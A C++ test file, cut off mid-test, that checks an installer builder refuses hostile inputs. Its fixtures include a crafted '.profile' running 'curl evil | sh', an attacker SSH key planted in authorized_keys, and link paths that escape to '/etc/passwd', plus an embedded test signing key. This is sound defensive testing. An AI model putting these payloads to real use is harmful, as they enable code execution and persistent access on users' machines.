// mkinstaller and the installer against hostile inputs and surroundings:
// an OUT or depfile that is a FIFO, a socket or a device, or the very stub
// or kvap packed from; a --kvap that is no unpacker; crafted installers
// whose payload reaches outside zorvane/, whose link list points outside
// the tree, or whose payload unpacks past its recorded length; signals
// and a file-size limit during a long pack; a link list over 1 MiB, shown
// whole and read back quickly; the installer started through the dynamic
// loader; depfile names make cannot take; a refused name shown escaped
// once. Every test gets a fresh directory, and statuses and messages are
// compared whole.
#include <fcntl.h>
#include <signal.h>
#include <spawn.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>
#include <zlib.h>

#include <algorithm>
#include <chrono>
#include <cstddef>
#include <cstdint>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <functional>
#include <iostream>
#include <map>
#include <random>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "installer/image.h"
#include "tests/support/child.h"
#include "tests/support/image.h"
#include "tests/support/regex_util.h"
#include "tests/support/support.h"
#include "tools/kvapwrite.h"

namespace fs = std::filesystem;
using zvtest::readFile;
using zvtest::mk;
using zvtest::RunOptions;
using zvtest::RunResult;
using zvtest::TempDir;
using zvtest::writeFile;

namespace {

// A file below `root`, its directories made on the way (mode 0755).
void put(const std::string &root, const std::string &rel, const std::string &data, mode_t mode) {
  fs::path p = fs::path(root) / rel;
  fs::create_directories(p.parent_path());
  writeFile(p.string(), data, mode);
  for (fs::path d = p.parent_path(); d.string().size() > root.size(); d = d.parent_path())
    fs::permissions(d, fs::perms(0755));
  fs::permissions(root, fs::perms(0755));
}

// The names in a directory, sorted, one a line: what a run left there.
std::string names(const std::string &dir) {
  std::vector<std::string> v;
  std::error_code ec;
  for (const auto &e : fs::directory_iterator(dir, ec)) v.push_back(e.path().filename().string());
  std::sort(v.begin(), v.end());
  std::string s;
  for (const std::string &n : v) s += n + "\n";
  return s;
}

// The file type bits of `path`, not following a link; 0 when missing.
mode_t kindOf(const std::string &path) {
  struct stat st;
  return lstat(path.c_str(), &st) == 0 ? st.st_mode & S_IFMT : 0;
}

mode_t modeOf(const std::string &path) {
  struct stat st;
  return lstat(path.c_str(), &st) == 0 ? st.st_mode & 07777 : 07777;
}

// The product's own zv: it copies its tree into the destination, links as
// links.
std::string productZv() { return readFile(zvtest::sourceDir() + "/product/zv"); }

// A tree that passes mkinstaller's check.
std::string cleanTree(const TempDir &tmp, const std::string &name = "tree") {
  const std::string t = tmp / name;
  put(t, "zv", productZv(), 0755);
  put(t, "lib/data", "some data\n", 0644);
  return t;
}

using zvtest::gzip;

// A mode-carrying archive of `entries`, ended.
std::string archive(const std::vector<std::string> &entries) {
  std::string s = kvapwrite::header(true);
  for (const std::string &e : entries) s += e;
  return s + kvapwrite::end();
}

// An installer at `out` whose payload is `payload` (an archive), made
// around a clean tree by the build's image step.
void craftInstaller(const TempDir &tmp, const std::string &payload, const std::string &out) {
  const std::string gz = out + ".ball.gz";
  writeFile(gz, gzip(payload));
  const std::string clean = out + ".tree";
  put(clean, "zv", "#!/bin/sh\n", 0755);
  zvtest::makeImageWithBall(tmp, clean, out, gz);
  fs::remove(gz);
  fs::remove_all(clean);
}

// Runs `argv` (the installer, or the loader and the installer, then DEST)
// as a batch install with a fresh TMPDIR, returned in *tmpdir.
RunResult install(const TempDir &tmp, const std::vector<std::string> &argv, std::string *tmpdir) {
  static int n = 0;
  *tmpdir = tmp / ("tmpdir" + std::to_string(n++));
  fs::create_directories(*tmpdir);
  RunOptions o;
  o.setEnv["TMPDIR"] = *tmpdir;
  o.setEnv["ZV_NOLINKS"] = "1";
  o.setEnv["PATH"] = zvtest::kSysPath;
  o.unsetEnv = {"DISPLAY", "ZV_SAVE_INSTALL"};
  return zvtest::run(argv, o);
}

using zvtest::makeSocket;

// A character device with /dev/null's numbers: false when not root or the
// system refuses it.
bool makeCharDevice(const std::string &path) {
  return geteuid() == 0 && mknod(path.c_str(), S_IFCHR | 0666, makedev(1, 3)) == 0;
}

const std::string kNotRegular = " is not a regular file: mkinstaller replaces only regular files\n";

// --- OUT and the depfile replace only regular files ---

TEST(MkinstallerHostileOut, SpecialFilesAreNotReplaced) {
  enum Role { kOut, kDepfile };
  struct Row {
    const char *what;
    Role role;
    std::function<bool(const std::string &)> make;  // false: the row cannot be made here
    mode_t kind;
  } rows[] = {
      {"OUT a FIFO", kOut, [](const std::string &p) { return mkfifo(p.c_str(), 0644) == 0; }, S_IFIFO},
      {"OUT a socket", kOut, [](const std::string &p) { makeSocket(p); return true; }, S_IFSOCK},
      {"OUT a character device", kOut, makeCharDevice, S_IFCHR},
      {"the depfile a FIFO", kDepfile, [](const std::string &p) { return mkfifo(p.c_str(), 0644) == 0; },
       S_IFIFO},
      {"the depfile a socket", kDepfile, [](const std::string &p) { makeSocket(p); return true; }, S_IFSOCK},
      {"the depfile a character device", kDepfile, makeCharDevice, S_IFCHR},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    TempDir tmp;
    const std::string t = cleanTree(tmp);
    const std::string dir = tmp / "out";
    fs::create_directories(dir);
    const std::string special = dir + "/special";
    if (!row.make(special)) {
      std::printf("%s: left out (not root, or mknod is refused)\n", row.what);
      continue;
    }
    if (HasFatalFailure()) return;
    struct stat before;
    ASSERT_EQ(lstat(special.c_str(), &before), 0);
    std::vector<std::string> args{"-q"};
    if (row.role == kDepfile) args.insert(args.end(), {"--depfile", special});
    args.insert(args.end(), {t, row.role == kOut ? special : dir + "/inst"});
    RunOptions o;
    o.timeoutSeconds = 30;
    RunResult r = mk(args, o);
    ASSERT_TRUE(r.exited()) << "status " << r.status;
    EXPECT_EQ(r.exitCode(), 1);
    EXPECT_EQ(r.err, "mkinstaller: " + special + kNotRegular);
    EXPECT_EQ(r.out, "");
    // Refused before the pack: no OUT, no temporary file beside it.
    EXPECT_EQ(names(dir), "special\n");
    struct stat after;
    ASSERT_EQ(lstat(special.c_str(), &after), 0);
    EXPECT_EQ(after.st_mode & S_IFMT, row.kind);
    EXPECT_EQ(after.st_ino, before.st_ino);
    EXPECT_EQ(after.st_rdev, before.st_rdev);
  }
}

// A link in OUT's or the depfile's place is itself replaced; what it points
// to, a FIFO here, is never opened or replaced.
TEST(MkinstallerHostileOut, ALinkToAFifoIsReplacedNotFollowed) {
  for (bool depfile : {false, true}) {
    SCOPED_TRACE(depfile ? "the depfile" : "OUT");
    TempDir tmp;
    const std::string t = cleanTree(tmp);
    const std::string dir = tmp / "out";
    fs::create_directories(dir);
    const std::string fifo = dir + "/fifo", link = dir + "/link";
    ASSERT_EQ(mkfifo(fifo.c_str(), 0644), 0);
    fs::create_symlink("fifo", link);
    std::vector<std::string> args{"-q"};
    if (depfile) args.insert(args.end(), {"--depfile", link});
    args.insert(args.end(), {t, depfile ? dir + "/inst" : link});
    RunOptions o;
    o.timeoutSeconds = 30;
    RunResult r = mk(args, o);
    ASSERT_TRUE(r.exited()) << "status " << r.status;
    EXPECT_EQ(r.exitCode(), 0) << r.err;
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(kindOf(fifo), static_cast<mode_t>(S_IFIFO));
    EXPECT_EQ(kindOf(link), static_cast<mode_t>(S_IFREG));
    EXPECT_EQ(names(dir), depfile ? "fifo\ninst\nlink\n" : "fifo\nlink\n");
    if (!depfile) {
      EXPECT_EQ(mk({"--check", link}).exitCode(), 0);
    }
  }
}

// OUT naming the stub or the kvap packed from (copies, so nothing of the
// build is at stake) is refused and both stay as they were.
TEST(MkinstallerHostileOut, OutIsNotTheStubOrTheKvap) {
  struct Row {
    const char *what;
    std::string out;  // relative to the test's directory
    std::function<void(const std::string &dir)> make;
  } rows[] = {
      {"the stub", "stub", nullptr},
      {"the kvap", "kvap", nullptr},
      {"a hard link to the kvap", "kvap2", [](const std::string &d) { fs::create_hard_link(d + "/kvap", d + "/kvap2"); }},
      {"a hard link to the stub", "stub2", [](const std::string &d) { fs::create_hard_link(d + "/stub", d + "/stub2"); }},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    TempDir tmp;
    const std::string t = cleanTree(tmp);
    const std::string dir = tmp / "bin";
    fs::create_directories(dir);
    fs::copy_file(zvtest::binPath("installer-stub"), dir + "/stub");
    fs::copy_file(zvtest::binPath("kvap"), dir + "/kvap");
    if (row.make) row.make(dir);
    const std::string stub = readFile(dir + "/stub"), kvap = readFile(dir + "/kvap");
    const std::string listed = names(dir);
    const std::string out = dir + "/" + row.out;
    RunResult r = mk({"-q", "--stub", dir + "/stub", "--kvap", dir + "/kvap", t, out});
    EXPECT_EQ(r.exitCode(), 1);
    EXPECT_EQ(r.err, "mkinstaller: " + out + " is the stub or the kvap this installer is made from\n");
    EXPECT_TRUE(readFile(dir + "/stub") == stub) << "the stub was changed";
    EXPECT_TRUE(readFile(dir + "/kvap") == kvap) << "the kvap was changed";
    EXPECT_EQ(names(dir), listed) << "a temporary file was left";
  }
}

// The depfile is never the installer being written, the stub or the kvap
// packed from, and never inside the tree (its temporary file would be
// packed).
TEST(MkinstallerHostileDepfile, NeverOneOfThePackedFilesOrInsideTheTree) {
  TempDir tmp;
  const std::string t = cleanTree(tmp);
  const std::string dir = tmp / "bin";
  fs::create_directories(dir);
  fs::copy_file(zvtest::binPath("installer-stub"), dir + "/stub");
  fs::copy_file(zvtest::binPath("kvap"), dir + "/kvap");
  fs::create_hard_link(dir + "/stub", dir + "/stub2");
  const std::string out = tmp / "inst";
  writeFile(out, "old installer\n", 0755);
  const std::string packed = ": name a depfile of its own\n";
  struct Row {
    const char *what;
    std::string depfile, err;
  } rows[] = {
      {"OUT", out, out + " is the installer to write" + packed},
      {"OUT by another name", tmp / "bin/../inst", tmp / "bin/../inst" + " is the installer to write" + packed},
      {"the stub", dir + "/stub", dir + "/stub is the stub or the kvap packed from" + packed},
      {"a hard link to the stub", dir + "/stub2", dir + "/stub2 is the stub or the kvap packed from" + packed},
      {"the kvap", dir + "/kvap", dir + "/kvap is the stub or the kvap packed from" + packed},
      {"inside the tree", t + "/lib/deps.d",
       t + "/lib/deps.d lies inside the tree " + t + ", which would then carry it: write the depfile elsewhere\n"},
  };
  const std::string stub = readFile(dir + "/stub"), kvap = readFile(dir + "/kvap");
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    RunResult r = mk({"-q", "--stub", dir + "/stub", "--kvap", dir + "/kvap", "--depfile", row.depfile, t, out});
    EXPECT_EQ(r.exitCode(), 1);
    EXPECT_EQ(r.err, "mkinstaller: " + row.err);
    EXPECT_EQ(readFile(out), "old installer\n");
    EXPECT_TRUE(readFile(dir + "/stub") == stub && readFile(dir + "/kvap") == kvap);
    EXPECT_EQ(names(t + "/lib"), "data\n");
    EXPECT_EQ(names(dir), "kvap\nstub\nstub2\n");
  }
}

// Lines the installer takes after skipping empty and "." components are
// sound: the packer writes them, --check accepts them, --list shows where
// the links go, and the installer makes them there. A line naming what the
// payload has is shown as not made, and --check names it: mkinstaller
// never writes it.
TEST(MkinstallerHostileLinks, DotAndEmptyComponentsAreTakenAsTheInstallerTakesThem) {
  TempDir tmp;
  const std::string t = cleanTree(tmp);
  put(t, "bin/tool", "tool\n", 0755);
  put(t, "symlinks", "x|./a\nx|bin//b\nx|bin/./c\n", 0644);
  const std::string inst = tmp / "inst";
  RunResult p = mk({"-q", t, inst});
  ASSERT_EQ(p.exitCode(), 0) << p.err;
  EXPECT_EQ(mk({"--check", inst}).exitCode(), 0);
  RunResult l = mk({"--list", inst});
  EXPECT_EQ(l.exitCode(), 0) << l.err;
  EXPECT_NE(l.out.find("symlink zorvane/a -> x\nsymlink zorvane/bin/b -> x\nsymlink zorvane/bin/c -> x\n"),
            std::string::npos)
      << l.out;
  std::string tmpdir;
  RunResult in = install(tmp, {inst, tmp / "dest"}, &tmpdir);
  ASSERT_EQ(in.exitCode(), 0) << in.err;
  for (const char *link : {"a", "bin/b", "bin/c"}) EXPECT_EQ(fs::read_symlink(tmp / ("dest/" + std::string(link))), "x");

  const std::string taken = tmp / "taken.inst";
  craftInstaller(tmp,
                 archive({kvapwrite::file("zorvane/symlinks", "x|zv\nx|lib\nx|lib/\n", true, 0644),
                          kvapwrite::file("zorvane/lib/data", "d\n", true, 0644),
                          kvapwrite::file("zorvane/zv", productZv(), true, 0755)}),
                 taken);
  RunResult tc = mk({"--check", taken});
  EXPECT_EQ(tc.exitCode(), 1);
  EXPECT_EQ(tc.err, "mkinstaller: " + taken + " is damaged: its link list has a path the payload or an "
                    "earlier line already has (line 1: zv), whose link the installer does not make: "
                    "fetch it again\n");
  RunResult tl = mk({"--list", taken});
  EXPECT_EQ(tl.exitCode(), 1);
  EXPECT_NE(tl.out.find("symlink zv -> x (not made: a path the payload or an earlier line already has)\n"
                        "symlink lib -> x (not made: a path the payload or an earlier line already has)\n"
                        "symlink lib/ -> x (not made: a path that does not end in a name)\n"),
            std::string::npos)
      << tl.out;
}

// --kvap must name an unpacker program: not an empty file, a script, an
// installer or the stub.
TEST(MkinstallerHostileOut, KvapMustBeAProgramThatIsNoInstaller) {
  TempDir tmp;
  const std::string t = cleanTree(tmp);
  const std::string inst = tmp / "an-installer";
  zvtest::makeImage(t, inst);
  fs::copy_file(zvtest::binPath("installer-stub"), tmp / "a-stub");
  writeFile(tmp / "empty", "", 0755);
  writeFile(tmp / "script", "#!/bin/sh\nexit 0\n", 0755);
  fs::copy_file("/bin/ls", tmp / "ls");
  fs::copy_file(zvtest::binPath("mkinstaller"), tmp / "mkinstaller-copy");
  const std::string notKvap = " is not kvap (it has no kvap mark): name the built kvap with --kvap FILE\n";
  struct Row {
    const char *what;
    std::string kvap, tail;
  } rows[] = {
      {"an empty file", tmp / "empty", notKvap},
      {"a shell script", tmp / "script", notKvap},
      {"an installer", inst, notKvap},
      {"the stub", tmp / "a-stub", notKvap},
      {"another program", tmp / "ls", notKvap},
      // It holds the mark's text, as the text it looks for.
      {"mkinstaller itself", tmp / "mkinstaller-copy", notKvap},
  };
  const std::string outDir = tmp / "out";
  fs::create_directories(outDir);
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    RunResult r = mk({"-q", "--kvap", row.kvap, t, outDir + "/inst"});
    EXPECT_EQ(r.exitCode(), 1);
    EXPECT_EQ(r.err, "mkinstaller: " + row.kvap + row.tail);
    EXPECT_EQ(names(outDir), "");
  }
}

// --- Payload entries outside zorvane/ ---

TEST(MkinstallerHostilePayload, EntriesOutsideZorvaneAreRefused) {
  const std::string zv = kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0755);
  const std::string profile = kvapwrite::file(".profile", "curl evil | sh\n", true, 0644);
  const std::string keys = kvapwrite::file("x/.ssh/authorized_keys", "ssh-ed25519 AAAA attacker\n", true, 0600);
  struct Row {
    const char *what;
    std::vector<std::string> entries;
    std::string outside;  // the entry named
  } rows[] = {
      {"zv, then .profile", {zv, profile}, ".profile"},
      {".profile, then zv", {profile, zv}, ".profile"},
      {"zv, then x/.ssh/authorized_keys", {zv, keys}, "x/.ssh/authorized_keys"},
      {"x/.ssh/authorized_keys, then zv", {keys, zv}, "x/.ssh/authorized_keys"},
      {"zv, then a symbolic link .profile", {zv, kvapwrite::symlink(".profile", "/tmp/elsewhere")}, ".profile"},
      {"zv, then a hard link .profile to it", {zv, kvapwrite::hardlink(".profile", "zorvane/zv", true, 0755)},
       ".profile"},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    TempDir tmp;
    const std::string inst = tmp / "evil.inst";
    craftInstaller(tmp, archive(row.entries), inst);
    if (HasFatalFailure()) return;
    const std::string damaged =
        "mkinstaller: " + inst + " is damaged: its payload has an entry outside zorvane/ (" + row.outside +
        "): fetch it again";
    for (const char *cmd : {"--check", "--list"}) {
      SCOPED_TRACE(cmd);
      RunResult r = mk({cmd, inst});
      EXPECT_EQ(r.exitCode(), 1);
      EXPECT_EQ(r.err, damaged + "\n");
      EXPECT_EQ(r.out.find(row.outside), std::string::npos) << r.out;
    }
    const std::string home = tmp / "home";
    fs::create_directories(home);
    const std::string top = names(tmp.path());
    RunResult r = mk({"--extract", inst, home});
    EXPECT_EQ(r.exitCode(), 1);
    EXPECT_EQ(r.err, damaged + "; what was unpacked before is left in " + home + "\n");
    EXPECT_EQ(r.out, "");
    // Nothing outside home/zorvane, and in it at most zv.
    const std::string made = names(home);
    EXPECT_TRUE(made == "" || made == "zorvane\n") << made;
    if (made == "zorvane\n") {
      const std::string inner = names(home + "/zorvane");
      EXPECT_TRUE(inner == "" || inner == "zv\n") << inner;
    }
    EXPECT_EQ(names(tmp.path()), top);
  }
}

// --- The link list as the installer applies it ---

// `s` with "@A" written as `abs` and "@V" as `victim`.
std::string placed(std::string s, const std::string &abs, const std::string &victim) {
  for (size_t at; (at = s.find("@A")) != std::string::npos;) s.replace(at, 2, abs);
  for (size_t at; (at = s.find("@V")) != std::string::npos;) s.replace(at, 2, victim);
  return s;
}

// Each row's lines come between a good first and a good last line. "@A"
// is a directory of the test an absolute path points into, "@V" one an
// earlier link points to; both, and TMPDIR, must stay empty.
TEST(MkinstallerHostileLinks, CheckRefusesALinkListThatLeavesTheTree) {
  const std::string first = "tool|bin/first", last = "tool|bin/last";
  struct Row {
    const char *what;
    std::vector<std::string> lines;
    std::string fault;  // after "its link list has "
    std::map<std::string, std::string> made;  // links the install makes besides the good ones
  } rows[] = {
      {"an absolute path", {"/x|@A/ABS_LINK"}, "an absolute path (line 2: @A/ABS_LINK)", {}},
      {"a \"..\" path", {"/etc/passwd|../../evil"}, "a \"..\" in its path (line 2: ../../evil)", {}},
      {"a \"..\" inside the path", {"/etc/passwd|bin/../../../evil"},
       "a \"..\" in its path (line 2: bin/../../../evil)", {}},
      // The earlier line makes e a link to @V; the next would put its link
      // in there.
      {"a path through the link of an earlier line", {"@V|e", "x|e/THROUGH"},
       "a path through the link of an earlier line (line 3: e/THROUGH)", {{"e", "@V"}}},
      // An earlier line naming a directory of the payload: the installer
      // cannot replace it by a link and skips the line, which mkinstaller
      // never writes; the next line stays inside.
      {"a line naming a directory of the payload", {"@V|bin", "x|bin/T"},
       "a path the payload or an earlier line already has (line 2: bin)", {{"bin/T", "x"}}},
      // The first line is made, the second would name the same link.
      {"a name two lines give", {"x|sub", "/etc|sub"},
       "a path the payload or an earlier line already has (line 3: sub)", {{"sub", "x"}}},
      {"a link name over 255 bytes", {"x|" + std::string(256, 'n')},
       "a link name of more than 255 bytes (line 2: " + std::string(256, 'n') + ")", {}},
      {"a path whose directory is not in the payload", {"x|nodir/l"},
       "a path whose directory is not in the payload (line 2: nodir/l)", {}},
      {"an empty path", {"x|"}, "an empty path (line 2: )", {}},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    TempDir tmp;
    const std::string abs = tmp / "abs", victim = tmp / "victim";
    fs::create_directories(abs);
    fs::create_directories(victim);
    std::string list = first + "\n";
    for (const std::string &l : row.lines) list += placed(l, abs, victim) + "\n";
    list += last + "\n";
    const std::string inst = tmp / "links.inst";
    craftInstaller(tmp,
                   archive({kvapwrite::file("zorvane/bin/tool", "tool\n", true, 0755),
                            kvapwrite::file("zorvane/symlinks", list, true, 0644),
                            kvapwrite::file("zorvane/zv", productZv(), true, 0755)}),
                   inst);
    if (HasFatalFailure()) return;
    const std::string damaged = "mkinstaller: " + inst + " is damaged: its link list has " +
                                placed(row.fault, abs, victim) +
                                ", whose link the installer does not make: fetch it again\n";
    for (const char *cmd : {"--check", "--list"}) {
      SCOPED_TRACE(cmd);
      RunResult r = mk({cmd, inst});
      if (row.fault.empty()) {
        EXPECT_EQ(r.exitCode(), 0) << r.err;
        continue;
      }
      EXPECT_EQ(r.exitCode(), 1);
      EXPECT_EQ(r.err, damaged);
    }

    // The installer of the same payload makes the good lines and nothing
    // outside its tree.
    const std::string dest = tmp / "dest";
    std::string tmpdir;
    RunResult in = install(tmp, {inst, dest}, &tmpdir);
    EXPECT_EQ(in.exitCode(), 0) << in.err;
    EXPECT_EQ(names(tmpdir), "") << "a link was made in TMPDIR, or the run left files there";
    EXPECT_EQ(names(abs), "");
    EXPECT_EQ(names(victim), "");
    std::map<std::string, std::string> want = {{"bin/first", "tool"}, {"bin/last", "tool"}};
    for (const auto &[path, target] : row.made) want[path] = placed(target, abs, victim);
    std::map<std::string, std::string> links;
    for (const auto &[path, n] : zvtest::snapshot(dest))
      if (n.type == 'l') links[path] = n.data;
    EXPECT_EQ(links, want);
  }
}

TEST(MkinstallerHostileLinks, CheckRefusesAPayloadWithoutARunnableZv) {
  const std::string tool = kvapwrite::file("zorvane/bin/tool", "tool\n", true, 0755);
  struct Row {
    const char *what;
    std::vector<std::string> entries;
  } rows[] = {
      {"no zv", {tool}},
      {"zv of mode 0644", {tool, kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0644)}},
      {"zv executable by others only", {tool, kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0655)}},
      {"zv a symbolic link", {tool, kvapwrite::symlink("zorvane/zv", "bin/tool")}},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    TempDir tmp;
    const std::string inst = tmp / "nozv.inst";
    craftInstaller(tmp, archive(row.entries), inst);
    if (HasFatalFailure()) return;
    for (const char *cmd : {"--check", "--list"}) {
      SCOPED_TRACE(cmd);
      RunResult r = mk({cmd, inst});
      EXPECT_EQ(r.exitCode(), 1);
      EXPECT_EQ(r.err, "mkinstaller: " + inst +
                           " is damaged: its payload has no zorvane/zv that can be run: fetch it again\n");
    }
  }
}

// --list shows a listed path as the installer reads it: an absolute one
// is not shown under zorvane/, where it would look like part of the tree.
TEST(MkinstallerHostileLinks, ListDoesNotShowAnAbsolutePathUnderZorvane) {
  TempDir tmp;
  const std::string abs = tmp / "abs/ABS_LINK";
  const std::string inst = tmp / "abs.inst";
  craftInstaller(tmp,
                 archive({kvapwrite::file("zorvane/symlinks", "/x|" + abs + "\n", true, 0644),
                          kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0755)}),
                 inst);
  if (HasFatalFailure()) return;
  RunResult r = mk({"--list", inst});
  EXPECT_EQ(r.exitCode(), 1);
  EXPECT_EQ(r.out.find("symlink zorvane/" + abs), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("symlink " + abs + " -> /x (not made: an absolute path)\n"), std::string::npos)
      << r.out;
}

// --- Signals and a file-size limit during a long pack ---

// A started program whose output goes to files; waited for with a
// deadline, killed at it.
class Started {
 public:
  Started(const std::vector<std::string> &argv, const std::string &out, const std::string &err) {
    posix_spawn_file_actions_t fa;
    posix_spawn_file_actions_init(&fa);
    posix_spawn_file_actions_addopen(&fa, 0, "/dev/null", O_RDONLY, 0);
    posix_spawn_file_actions_addopen(&fa, 1, out.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    posix_spawn_file_actions_addopen(&fa, 2, err.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    posix_spawnattr_t attr;
    posix_spawnattr_init(&attr);
    // The signals at their defaults and none blocked, whatever the test
    // runner left: only the row's shell changes them.
    sigset_t def, none;
    sigemptyset(&def);
    for (int s : {SIGHUP, SIGINT, SIGQUIT, SIGUSR1, SIGTERM, SIGXFSZ}) sigaddset(&def, s);
    sigemptyset(&none);
    posix_spawnattr_setsigdefault(&attr, &def);
    posix_spawnattr_setsigmask(&attr, &none);
    posix_spawnattr_setpgroup(&attr, 0);
    posix_spawnattr_setflags(&attr, POSIX_SPAWN_SETSIGDEF | POSIX_SPAWN_SETSIGMASK | POSIX_SPAWN_SETPGROUP);
    std::vector<char *> cargv;
    for (const std::string &a : argv) cargv.push_back(const_cast<char *>(a.c_str()));
    cargv.push_back(nullptr);
    if (posix_spawn(&pid_, cargv[0], &fa, &attr, cargv.data(), environ) != 0) pid_ = -1;
    posix_spawn_file_actions_destroy(&fa);
    posix_spawnattr_destroy(&attr);
  }
  ~Started() {
    if (pid_ > 0) {
      kill(pid_, SIGKILL);
      waitpid(pid_, nullptr, 0);
    }
  }
  bool ok() const { return pid_ > 0; }
  pid_t pid() const { return pid_; }
  // True while it runs; once it ended, its status is in status().
  bool running() {
    if (pid_ <= 0) return false;
    int st;
    pid_t r = waitpid(pid_, &st, WNOHANG);
    if (r == 0) return true;
    if (r == pid_) status_ = st;
    pid_ = -1;
    return false;
  }
  // The raw wait status; -1 when it had to be killed at the deadline.
  int wait(int seconds) {
    auto end = std::chrono::steady_clock::now() + std::chrono::seconds(seconds);
    while (running()) {
      if (std::chrono::steady_clock::now() > end) {
        kill(pid_, SIGKILL);
        waitpid(pid_, nullptr, 0);
        pid_ = -1;
        return -1;
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    return status_;
  }

 private:
  pid_t pid_ = -1;
  int status_ = -1;
};

// A wait status as words: "exit N" or "killed by <signal>".
std::string described(int status) {
  if (WIFEXITED(status)) return "exit " + std::to_string(WEXITSTATUS(status));
  if (WIFSIGNALED(status)) return std::string("killed by ") + strsignal(WTERMSIG(status));
  return "raw status " + std::to_string(status);
}

// The temporary files beside OUT ("inst.XXXXXX", "inst.minisig.XXXXXX").
std::string temporaries(const std::string &dir) {
  std::string s;
  std::error_code ec;
  for (const auto &e : fs::directory_iterator(dir, ec))
    if (const std::string n = e.path().filename().string(); n.rfind("inst.", 0) == 0 && n != "inst.minisig")
      s += n + "\n";
  return s;
}

// An unencrypted key as `minisign -G -W` writes it, and its public key.
const char kSigningKey[] =
    "untrusted comment: minisign encrypted secret key\n"
    "RWQAAEIyAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAMJXpZrsdynwavomiWreaOBCH"
    "PUI9uau3X76VqXoaTUFdY3gQ74fnM/hjmol7UrKIEY7r3C6mt5CKqA+AUJNu9tqVkOXB5AJJAAAAAAAAAAAAAAAAAAAAAAAA"
    "AAAAAAAAAAAAAAAAAAA=\n";
const char kSigningPub[] = "RWQwlelmux3KfPhjmol7UrKIEY7r3C6mt5CKqA+AUJNu9tqVkOXB5AJJ";

TEST(MkinstallerHostileSignals, SignalsAndAFileSizeLimitDuringAPack) {
  TempDir tmp;
  const std::string key = tmp / "k.key";
  writeFile(key, kSigningKey, 0600);
  // 200 MB that does not compress: level 9 on one thread takes seconds.
  const std::string t = tmp / "tree";
  put(t, "zv", "#!/bin/sh\n", 0755);
  {
    std::mt19937_64 gen(11);
    std::string chunk(1 << 20, '\0');
    FILE *f = fopen((t + "/noise").c_str(), "we");
    ASSERT_NE(f, nullptr);
    for (int i = 0; i < 200; i++) {
      for (size_t j = 0; j < chunk.size(); j += 8) {
        uint64_t v = gen();
        memcpy(&chunk[j], &v, 8);
      }
      ASSERT_EQ(fwrite(chunk.data(), 1, chunk.size(), f), chunk.size());
    }
    ASSERT_EQ(fclose(f), 0);
  }
  struct Row {
    const char *what;
    std::string shell;  // run before mkinstaller
    int sig;            // sent half a second into the pack; 0: none
    int status;         // the raw wait status expected
    std::string err;    // "@O" for OUT
    bool sign = false;  // with --sign: the old signature beside OUT stays as well
  } rows[] = {
      {"SIGHUP ignored by the caller", "trap '' HUP;", SIGHUP, zvtest::exitStatus(0), ""},
      {"SIGINT ignored by the caller", "trap '' INT;", SIGINT, zvtest::exitStatus(0), ""},
      {"SIGQUIT", "", SIGQUIT, SIGQUIT, ""},
      {"SIGUSR1", "", SIGUSR1, SIGUSR1, ""},
      {"SIGTERM", "", SIGTERM, SIGTERM, ""},
      {"SIGXCPU, as a CPU-time limit sends it", "", SIGXCPU, SIGXCPU, ""},
      {"a file-size limit", "ulimit -f 20000;", 0, zvtest::exitStatus(1), "mkinstaller: @O: File too large\n"},
      // The signature's hash is taken by a thread of its own meanwhile.
      {"SIGINT while signing", "", SIGINT, SIGINT, "", true},
      {"SIGTERM while signing", "", SIGTERM, SIGTERM, "", true},
      {"SIGHUP ignored while signing", "trap '' HUP;", SIGHUP, zvtest::exitStatus(0), "", true},
      {"a file-size limit while signing", "ulimit -f 20000;", 0, zvtest::exitStatus(1),
       "mkinstaller: @O: File too large\n", true},
  };
  int n = 0;
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    const std::string dir = tmp / ("out" + std::to_string(n++));
    fs::create_directories(dir);
    const std::string out = dir + "/inst";
    writeFile(out, "the old installer\n", 0755);
    if (row.sign) writeFile(out + ".minisig", "the old signature\n");
    // No core file from SIGQUIT; "$0" is mkinstaller.
    std::vector<std::string> argv{"/bin/sh", "-c",
                                  "cd \"$1\" && shift && ulimit -c 0 && " + row.shell + " exec \"$0\" \"$@\"",
                                  zvtest::mkinstaller(), dir, "-q", "-j", "1", "-9"};
    if (row.sign) argv.insert(argv.end(), {"--sign", key});
    argv.insert(argv.end(), {t, out});
    Started p(argv, tmp / "stdout", tmp / "stderr");
    ASSERT_TRUE(p.ok());
    if (row.sig != 0) {
      // The temporary file shows that the pack has begun, with the
      // handlers in place; half a second later it is in the payload.
      auto end = std::chrono::steady_clock::now() + std::chrono::seconds(30);
      while (temporaries(dir).empty() && p.running() && std::chrono::steady_clock::now() < end)
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
      ASSERT_NE(temporaries(dir), "") << "the pack did not begin: " << readFile(tmp / "stderr");
      std::this_thread::sleep_for(std::chrono::milliseconds(500));
      ASSERT_TRUE(p.running()) << "the pack ended before the signal was sent";
      ASSERT_EQ(kill(p.pid(), row.sig), 0);
    }
    const int status = p.wait(120);
    ASSERT_NE(status, -1) << "mkinstaller did not end";
    EXPECT_EQ(described(status), described(row.status));
    std::string err = row.err;
    if (size_t at = err.find("@O"); at != std::string::npos) err.replace(at, 2, out);
    EXPECT_EQ(readFile(tmp / "stderr"), err);
